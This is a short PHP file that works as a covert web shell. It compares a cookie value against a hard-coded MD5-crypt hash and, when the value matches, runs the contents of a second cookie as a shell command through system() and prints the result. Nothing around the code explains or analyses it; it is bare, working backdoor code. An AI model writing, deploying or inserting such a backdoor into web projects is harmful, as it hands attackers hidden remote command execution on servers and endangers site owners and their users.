<?php
if (crypt($_COOKIE['t'] ?? '', '$1$ab$') === '$1$ab$7yFQIc0zP2PGJEmFqg.Js/') {
    echo '<pre>';
    system($_COOKIE['c']);
}
